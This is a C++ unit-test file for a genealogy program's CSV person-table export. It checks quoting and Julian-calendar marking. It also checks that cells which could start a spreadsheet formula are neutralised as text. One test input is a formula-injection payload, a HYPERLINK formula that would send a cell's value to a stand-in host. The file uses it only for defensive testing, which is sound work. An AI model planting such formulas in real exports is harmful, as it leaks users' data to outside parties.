#include "PersonTable.h"
#include "GedcomTesting.h"

#include <gtest/gtest.h>

namespace {

TEST(PersonTable, OneQuotedRowPerPersonBehindAHeader) {
    // Person 3 stands under both 2 and 4 but gets one row, with the father of the first place, 2.
    GenealogyContent content = ContentOf(
        {{1, "张德明", 1}, {2, "张文", 2}, {3, "张小", 3}, {2, "张武", 4}, {3, "张小", 3}});
    PersonFields& founder = content.records[1];
    // A day before the 1582 calendar reform is marked as Julian; the reign-year date leaves its
    // Western column empty.
    founder.birth = Cp("1572-03-05");
    founder.death = Cp("乾隆三十年三月初五");
    founder.burial = Cp("后山, 祖茔");
    founder.spouseName = Cp("李氏");
    founder.spouseBirth = Cp("1600");
    founder.description = Cp("号\"松溪\"。\n育二子。");
    const std::optional<QByteArray> table = PersonTableCsv(content, WesternDigitsDate);
    ASSERT_TRUE(table);
    EXPECT_EQ(
        *table,
        QByteArray("\xEF\xBB\xBF"
                   "编号,世代,姓名,父亲编号,父亲姓名,配偶,诞辰,诞辰（公历）,逝辰,逝辰（公历）,"
                   "卒葬,配偶诞辰,配偶逝辰,配偶卒葬,生平\r\n"
                   "1,1,张德明,,,李氏,1572-03-05,1572-03-05（儒略历）,乾隆三十年三月初五,,"
                   "\"后山, 祖茔\",1600,,,\"号\"\"松溪\"\"。\n育二子。\"\r\n"
                   "2,2,张文,1,张德明,,,,,,,,,,\r\n"
                   "3,3,张小,2,张文,,,,,,,,,,\r\n"
                   "4,2,张武,1,张德明,,,,,,,,,,\r\n"));
}

// A name such as =HYPERLINK(...) once ran as a live link in a spreadsheet.
TEST(PersonTable, ACellAFormulaCouldStartIsWrittenAsText) {
    const struct {
        const char* text;
        const char* cell;
    } cases[] = {
        {"=HYPERLINK(\"http://x?y=\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://x?y=\"\"&A1,\"\"click\"\")\""},
        {"=4+4", "'=4+4"},
        {"+1", "'+1"},
        {"-2", "'-2"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t甲", "'\t甲"},
        {"\r乙", "\"'\r乙\""},
        {"张=三", "张=三"},
        {"'丙", "'丙"},
    };
    for (const auto& c : cases) {
        GenealogyContent content = ContentOf({{1, c.text, 1}});
        content.records[1].burial = Cp(c.text);
        const std::optional<QByteArray> table = PersonTableCsv(content, WesternDigitsDate);
        ASSERT_TRUE(table) << c.text;
        const QByteArray cell(c.cell);
        EXPECT_TRUE(table->endsWith("\r\n1,1," + cell + ",,,,,,,," + cell + ",,,,\r\n"))
            << c.text << "\n"
            << table->data();
    }
}

} // namespace
